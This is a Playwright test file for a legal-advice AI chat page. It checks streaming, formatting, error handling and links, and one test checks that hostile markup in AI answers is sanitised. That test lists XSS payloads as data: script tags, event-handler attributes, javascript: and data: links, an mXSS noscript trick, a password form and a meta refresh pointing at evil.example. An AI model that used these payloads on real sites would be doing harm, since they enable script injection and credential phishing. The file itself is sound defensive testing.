/*
 * Exercises the chat page from the question typed to the answer drawn: streaming and formatting,
 * broken answers, markup that must not take effect, and links. The first two tests use the answers
 * of the service behind the app, while the last two call answerWith, which intercepts the
 * completion route and serves prepared texts in order. Questions are sent through ask, which first
 * moves the page's clock on by a second; without that a quick second question could be taken for a
 * repeated tap.
 */
import { expect, test, type Page } from '@playwright/test'
import { ADMIN, startLoggedIn } from './support'

const CHAT = '/#/pages/yxlai/yxlai'
const GREETING = '我是一名专业法律顾问，为您提供专业支持和建议。'

// The page's clock is ours to move: a user takes a moment to type the next question, more than the interval in
// which repeated taps on "发送" count once.
test.beforeEach(async ({ page }) => {
  // Has to happen before the app is opened, so that its code sees the controlled clock from the
  // start.
  await page.clock.install()
})

async function ask(page: Page, question: string) {
  await page.clock.fastForward(1000)
  await page.getByPlaceholder('请输入描述').fill(question)
  await page.getByRole('button', { name: '发送' }).click()
}

/**
 * Looked up anew at each use: a locator kept from an earlier question points to the newest answer
 * once another has been added.
 */
const lastAnswer = (page: Page) => page.locator('.chat-bubble--assistant').last()

/** Answers the next questions from the test instead of the AI service: each answer in a few SSE events. */
async function answerWith(page: Page, answers: string[]) {
  // A copy, because answers are taken off the front and the caller's array should stay whole.
  const queue = [...answers]
  await page.route('**/ai/v1/chat/completions', async (route) => {
    const text = queue.shift() ?? ''
    // Cuts the text into runs of at most seven characters, line breaks included: 16 characters
    // give 7, 7 and 2. Tags are thus split across events. An empty text yields no pieces, and only
    // the closing [DONE] is sent.
    const pieces = text.match(/[\s\S]{1,7}/g) ?? []
    const body =
      pieces.map((content) => `data: ${JSON.stringify({ choices: [{ index: 0, delta: { content } }] })}\n\n`).join('') +
      'data: [DONE]\n\n'
    await route.fulfill({ status: 200, headers: { 'Content-Type': 'text/event-stream' }, body })
  })
}

test('a customer asks 禾禾AI two questions and reads the answers as they stream in, formatted', async ({ page }) => {
  await startLoggedIn(page, ADMIN)
  await page.getByRole('button', { name: '起草法律文书' }).click()
  await expect(page.getByRole('heading', { name: '禾禾AI' })).toBeVisible()
  await expect(page.getByText(GREETING)).toBeVisible()

  await ask(page, '公司要辞退一名员工，需要支付经济补偿吗？')
  await expect(page.getByPlaceholder('请输入描述')).toHaveValue('')
  await expect(page.locator('.chat-bubble--user').getByText('公司要辞退一名员工，需要支付经济补偿吗？')).toBeVisible()
  const answer = lastAnswer(page)
  await expect(answer.getByText('以上内容仅供参考', { exact: false })).toBeVisible()
  await expect(answer.locator('strong', { hasText: '每满一年支付一个月工资' })).toBeVisible()
  await expect(answer.locator('ol > li')).toHaveCount(3)
  await expect(answer.locator('ul > li')).toHaveCount(3)
  await expect(answer.locator('em').last()).toContainText('以上内容仅供参考')
  // Neither raw Markdown asterisks nor the word "finish", which the scripted transport in
  // tests/support sends to end an answer, may show up as text.
  expect(await answer.innerText()).not.toMatch(/\*\*|finish/)

  // The list follows the newest text.
  const list = page.getByRole('log', { name: '对话' })
  // This is the distance left below the visible part: height 1200, view 700 and scroll position
  // 500 give 0. It is polled because scrolling may follow the text a little later, and 1 leaves
  // room for rounding.
  await expect
    .poll(() => list.evaluate((el) => Math.round(el.scrollHeight - el.clientHeight - el.scrollTop)))
    .toBeLessThanOrEqual(1)

  await ask(page, '如果是对方欠款不还呢？')
  await expect(lastAnswer(page).getByText('先协商、再催告、后诉讼')).toBeVisible()
  // Two questions and two answers come on top of the one bubble the chat opens with.
  await expect(page.locator('.chat-bubble')).toHaveCount(5)

  await page.getByRole('button', { name: '返回' }).click()
  await expect(page.getByRole('tab', { name: '首页' })).toBeVisible()
})

test('an empty box is refused, and a broken answer ends with an apology the user can send after', async ({ page }) => {
  await startLoggedIn(page, ADMIN, CHAT)
  await page.getByRole('button', { name: '发送' }).click()
  await expect(page.getByText('请输入聊天内容')).toBeVisible()
  // Still only the opening bubble: a refused message must not be added to the conversation.
  await expect(page.locator('.chat-bubble')).toHaveCount(1)

  await ask(page, '员工加班费怎么计算？模拟中断')
  await expect(lastAnswer(page).getByText('抱歉，回答意外中断了，请稍后重新提问。')).toBeVisible()
  // The text received before the break has to stay in the same bubble as the apology.
  await expect(lastAnswer(page).getByText('根据《中华人民共和国劳动合同法》', { exact: false })).toBeVisible()

  await ask(page, '合同纠纷模拟故障')
  await expect(lastAnswer(page).getByText('抱歉，禾禾AI暂时无法回答，请稍后再试。')).toBeVisible()

  await ask(page, '你好')
  await expect(lastAnswer(page).getByText('我是禾禾AI', { exact: false })).toBeVisible()
})

// Each answer carries one kind of hostile markup. None may run or stay in the page; the harmless text around it
// stays readable.
const HOSTILE: Array<[string, string]> = [
  ['script tag', '<p>甲条款</p><script>window.hacked = "script"</script>'],
  ['script in mixed case with a source', '乙条款<ScRiPt src="/evil.js"></ScRiPt>'],
  ['onerror on a picture', '丙条款<img src="/nothing.png" onerror="window.hacked = \'onerror\'">'],
  ['event attribute in upper case', '<p ONMOUSEOVER="window.hacked = \'hover\'">丁条款</p>'],
  ['javascript: link', '<a href="javascript:window.hacked=\'link\'">戊条款</a>'],
  ['javascript: link hidden by entities', '<a href=" &#106;avascript:window.hacked=\'entity\'">己条款</a>'],
  ['javascript: link in Markdown', '[庚条款](javascript:window.hacked=1)'],
  ['iframe', '辛条款<iframe src="/#/pages/mine/mine"></iframe>'],
  ['srcdoc iframe', '壬条款<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
  ['svg onload', '癸条款<svg onload="window.hacked=\'svg\'"><circle r="4"/></svg>'],
  ['object and embed', '子条款<object data="/x.swf"></object><embed src="/x.swf">'],
  ['a form posting elsewhere', '丑条款<form action="https://evil.example/"><input name="pwd"><button>登录</button></form>'],
  ['style sheet', '寅条款<style>body { display: none }</style>'],
  ['meta refresh', '卯条款<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['mutation through noscript', '辰条款<noscript><p title="</noscript><img src=x onerror=window.hacked=\'mxss\'>"></noscript>'],
  ['data: html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">巳条款</a>'],
  ['an overlay over the whole app', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">午条款：请重新登录</div>'],
]

test('hostile markup in AI answers never runs and never stays in the page', async ({ page }) => {
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    // Once a dialog listener is registered, each dialog must be answered by it, or the page would
    // stay blocked.
    dialogs.push(d.message())
    void d.dismiss()
  })
  await startLoggedIn(page, ADMIN, CHAT)
  // Answers are queued in the order the loop below asks, so every question must use up exactly
  // one; an extra request would pair the later names with the wrong markup.
  await answerWith(page, HOSTILE.map(([, markup]) => markup))

  for (const [name, markup] of HOSTILE) {
    await ask(page, `第${name}个问题`)
    const answer = lastAnswer(page)
    const harmless = /[甲乙丙丁戊己庚辛壬癸子丑寅卯辰巳午]条款/.exec(markup)![0]
    await expect(answer.getByText(harmless), name).toBeVisible()
    // Hovering gives mouse handlers a chance to fire, and the click would follow a link that was
    // left around the text.
    await answer.hover()
    await answer.getByText(harmless).click()
    const found = await answer.evaluate((el) => {
      const bad: string[] = []
      for (const node of el.querySelectorAll('*')) {
        const tag = node.tagName.toLowerCase()
        if (['script', 'iframe', 'object', 'embed', 'form', 'input', 'style', 'meta', 'svg'].includes(tag)) bad.push(tag)
        for (const a of node.attributes) {
          // Attribute values are read after parsing, so entities are already resolved: "
          // &#106;avascript:" arrives as " javascript:" and is caught, the leading space being
          // allowed by the pattern. Names are matched in any case.
          if (/^on/i.test(a.name) || /^\s*(javascript|data:text)/i.test(a.value)) bad.push(`${tag}[${a.name}]`)
        }
        // The computed position is examined, so an overlay is found whether it comes from an
        // inline style or from a rule.
        if (['fixed', 'absolute'].includes(getComputedStyle(node).position)) bad.push(`${tag} positioned`)
      }
      return bad
    })
    expect(found, name).toEqual([])
  }
  // Many of the samples set this variable if they run. Reading it after the loop also catches code
  // that ran late.
  expect(await page.evaluate(() => (window as unknown as { hacked?: unknown }).hacked)).toBeUndefined()
  expect(dialogs).toEqual([])
  await expect(page.locator('body')).toBeVisible()
})

test('a web link in an answer opens in the embedded browser, inside the app', async ({ page }) => {
  // The site is answered from the test, so the result does not depend on the network.
  await page.route('https://wenshu.court.gov.cn/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>文书</p>' }))
  await startLoggedIn(page, ADMIN, CHAT)
  await answerWith(page, ['详见[中国裁判文书网](https://wenshu.court.gov.cn/)。'])
  await ask(page, '哪里能查判例？')
  await lastAnswer(page).getByRole('link', { name: '中国裁判文书网' }).click()
  await expect(page.locator('section.page[data-route="pages/webview/webview"]')).toBeVisible()
  // The address must reach the frame unchanged, while the data-route check above shows that the
  // app itself is still the page.
  await expect(page.locator('section.page:visible iframe')).toHaveAttribute('src', 'https://wenshu.court.gov.cn/')
})
